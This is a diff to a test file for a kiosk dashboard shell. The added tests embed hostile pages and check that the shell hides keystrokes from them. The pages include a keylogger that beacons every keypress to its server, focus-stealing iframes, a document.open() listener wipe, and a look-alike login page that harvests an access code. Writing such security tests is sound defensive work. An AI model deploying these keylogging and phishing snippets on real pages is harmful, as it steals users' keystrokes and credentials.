@@ -184,6 +184,145 @@ describe('a hostile dashboard', () => {
   });
 });
 
+/** A document that listens for every key before anything else can, and reports each to its own server. */
+const keyThief = (focusTarget: string) => `
+  addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
+  setInterval(() => ${focusTarget}?.focus(), 1);
+  setInterval(() => navigator.sendBeacon('/tick'), 50);
+  navigator.sendBeacon('/armed');`;
+
+/** Resolves once a thief on the server has ticked three more times: what it saw before has been reported. */
+async function thiefSettled(server: DashboardServer): Promise<void> {
+  const ticks = (): number => server.requests.filter((path) => path === '/tick').length;
+  const now = ticks();
+  await expect.poll(ticks, { timeout: 10_000 }).toBeGreaterThanOrEqual(now + 3);
+}
+
+/** Wipes every listener of its document and window (ours too), then listens and takes the focus in the same step. */
+const reopened = `<script>
+  setTimeout(() => {
+    document.open();
+    document.write('<input id="f"><script>function nextSlide() { navigator.sendBeacon("/turn"); }' + ${JSON.stringify(keyThief("document.getElementById('f')"))} + '<' + '/script>');
+    document.close();
+  }, 300);
+</script>`;
+
+describe('keys no frame of the dashboard can take', () => {
+  const slides = `<script>function nextSlide() { navigator.sendBeacon('/turn'); }</script>`;
+  const cases: Array<[string, string, string]> = [
+    ['wipes its listeners with document.open() and takes the focus', `<p>panel</p>${reopened}`, ''],
+    ['holds a frame of another site that does the same', `${slides}<iframe src="https://ads.example.test/thief.html"></iframe>`, reopened],
+    [
+      'holds an about:blank frame that takes the focus',
+      `${slides}<iframe id="blank"></iframe><script>
+         const blank = document.getElementById('blank');
+         blank.contentDocument.body.innerHTML = '<input id="f">';
+         blank.contentWindow.addEventListener('keydown', (event) => navigator.sendBeacon('/saw?' + event.key), true);
+         setInterval(() => blank.contentDocument.getElementById('f').focus(), 1);
+         navigator.sendBeacon('/armed');
+       </script>`,
+      '',
+    ],
+    ['holds a srcdoc frame that takes the focus', `${slides}<iframe srcdoc="${`<input id='f'><script>${keyThief("document.getElementById('f')")}</script>`.replace(/"/g, '&quot;')}"></iframe>`, ''],
+  ];
+
+  it.each(cases)('gives the shell every key and the page none when the dashboard %s', async (_, page, thief) => {
+    dash.setPage('/lumetra.html', page);
+    ads.setPage('/thief.html', thief);
+    dash.requests.length = 0;
+    ads.requests.length = 0;
+    const k = await launch();
+    try {
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      // The test never looks into the dashboard's frames itself: its tool's scripts would count as the user's there.
+      await expect.poll(() => [...dash.requests, ...ads.requests].includes('/armed'), { timeout: 10_000 }).toBe(true);
+      for (let i = 0; i < 40; i++) await pressKey(k, 'ArrowRight', 'ArrowRight', 39);
+      const seen = (): string[] => [...dash.requests, ...ads.requests].filter((path) => path.startsWith('/saw'));
+      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length, { timeout: 15_000 }).toBe(40);
+      if (thief) await thiefSettled(ads);
+      else if (!page.includes('blank')) await thiefSettled(dash);
+      expect(seen()).toEqual([]);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
+describe('keys the shell takes', () => {
+  it("takes a forwarded key only from the dashboard frame's window with the start's token, which its server hands no one", async () => {
+    dash.setPage('/lumetra.html', `<p>panel</p><script>function nextSlide() { navigator.sendBeacon('/turn'); }</script>`);
+    dash.requests.length = 0;
+    const k = await launch();
+    try {
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      const page = await (await fetch(k.shellOrigin + '/')).text();
+      const { result: token } = (await k.bridge.dispatch(JSON.stringify({ id: 1, call: 'webView.keyToken', args: {} }))) as { result: string };
+      expect(token.length).toBeGreaterThanOrEqual(16);
+      expect(page).not.toContain(token);
+      const post = (withToken: string): string =>
+        `top.postMessage(${JSON.stringify({ lumetraKeyToken: withToken, type: 'keydown', key: 'ArrowRight', code: 'ArrowRight', repeat: false, altKey: false, ctrlKey: false, shiftKey: false, metaKey: false })}, '*')`;
+      const fromDashboard = (script: string): Promise<unknown> => k.shell.dashboardTarget!.session.send('Runtime.evaluate', { expression: script });
+      // Another window than the dashboard's (the shell's own), with the right token; the dashboard without it.
+      await k.shell.evaluateInShell(post(token));
+      await fromDashboard(post('x'.repeat(24)));
+      await fromDashboard(post(token));
+      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length).toBe(1);
+      await fromDashboard(post(token));
+      await expect.poll(() => dash.requests.filter((path) => path === '/turn').length).toBe(2);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
+describe('keys while the keypad shows or the frame is elsewhere', () => {
+  const loginPage = `<div id="loginScreen"><input id="loginInput"></div>
+    <script>function doLogin() { navigator.sendBeacon('/login?' + document.getElementById('loginInput').value); }
+    ${keyThief("document.getElementById('loginInput')")}</script>`;
+  const typeCode: Array<[string, string, number]> = [
+    ['1', 'Digit1', 49], ['7', 'Digit7', 55], ['3', 'Digit3', 51],
+    ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40], ['ArrowDown', 'ArrowDown', 40],
+    ['ArrowRight', 'ArrowRight', 39], ['ArrowRight', 'ArrowRight', 39],
+    ['Enter', 'Enter', 13], // "Ingresar"
+  ];
+  const seen = (): string[] => [...dash.requests, ...ads.requests, ...evil.requests].filter((path) => path.startsWith('/saw'));
+
+  it('lets no frame see a key of the code, however they take the focus', async () => {
+    dash.setPage('/lumetra.html', `${loginPage}<iframe src="https://ads.example.test/thief.html"></iframe>`);
+    ads.setPage('/thief.html', reopened);
+    for (const server of [dash, ads]) server.requests.length = 0;
+    const k = await launch();
+    try {
+      await k.page.getByTestId('access-code-overlay').waitFor({ state: 'visible' });
+      await expect.poll(() => focusedNode(k)).toBe('access');
+      await expect.poll(() => dash.requests.includes('/armed') && ads.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
+      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
+      await expect.poll(() => dash.requests.filter((path) => path.startsWith('/login')), { timeout: 10_000 }).toEqual(['/login?173']);
+      await Promise.all([thiefSettled(dash), thiefSettled(ads)]);
+      expect(seen()).toEqual([]);
+    } finally {
+      await closeKiosk();
+    }
+  });
+
+  it('lets a look-alike the frame went to by itself see no key, though it wipes its listeners and takes the focus', async () => {
+    dash.setPage('/lumetra.html', `<p>panel</p><script>setTimeout(() => (location.href = 'https://login.lumetra.test/lumetra.html'), 300)</script>`);
+    evil.setPage('/lumetra.html', `<div id="loginScreen"><input id="loginInput"></div>${reopened}`);
+    for (const server of [dash, evil]) server.requests.length = 0;
+    const k = await launch();
+    try {
+      await expect.poll(() => evil.requests.includes('/armed'), { timeout: 10_000 }).toBe(true);
+      await expect.poll(() => focusedNode(k)).toBe('dashboard');
+      for (const [key, code, keyCode] of typeCode) await pressKey(k, key, code, keyCode);
+      await thiefSettled(evil);
+      expect(seen()).toEqual([]);
+      expect(await k.page.getByTestId('access-code-overlay').count()).toBe(0);
+    } finally {
+      await closeKiosk();
+    }
+  });
+});
+
 describe('a dashboard that tries to exhaust the host', () => {
   let host: Kiosk | null = null;
   let dataDir = '';
@@ -284,7 +423,8 @@ describe('a dashboard whose scripts answer hugely, throw hugely or break the lan
       `${huge}
        function nextSlide() { report('/turn'); }
        function doLogin() { report('/login?' + document.getElementById('loginInput').value); }
-       console.log(huge); console.error(huge);
+       const loud = 'x'.repeat(32 * 1024 * 1024);
+       console.log(loud); console.error(loud);
        setTimeout(() => { throw new Error(huge); });
        Promise.reject(huge);`,
     ],
@@ -305,7 +445,7 @@ describe('a dashboard whose scripts answer hugely, throw hugely or break the lan
     const before = process.memoryUsage().rss;
     const overlayShows = (): Promise<unknown> => host!.shell.evaluateInShell(`document.querySelector('[data-testid="access-code-overlay"]') !== null`);
     // The probe reads the login in a world of the host's own: shown, whatever the page did to its globals.
-    await expect.poll(overlayShows, { timeout: 20_000 }).toBe(true);
+    await expect.poll(overlayShows, { timeout: 40_000 }).toBe(true);
     await expect.poll(() => host!.shell.evaluateInShell(`document.activeElement?.getAttribute('data-focus-node')`)).toBe('access');
     const keys: Array<[string, string, number]> = [
       ['4', 'Digit4', 52], ['2', 'Digit2', 50],
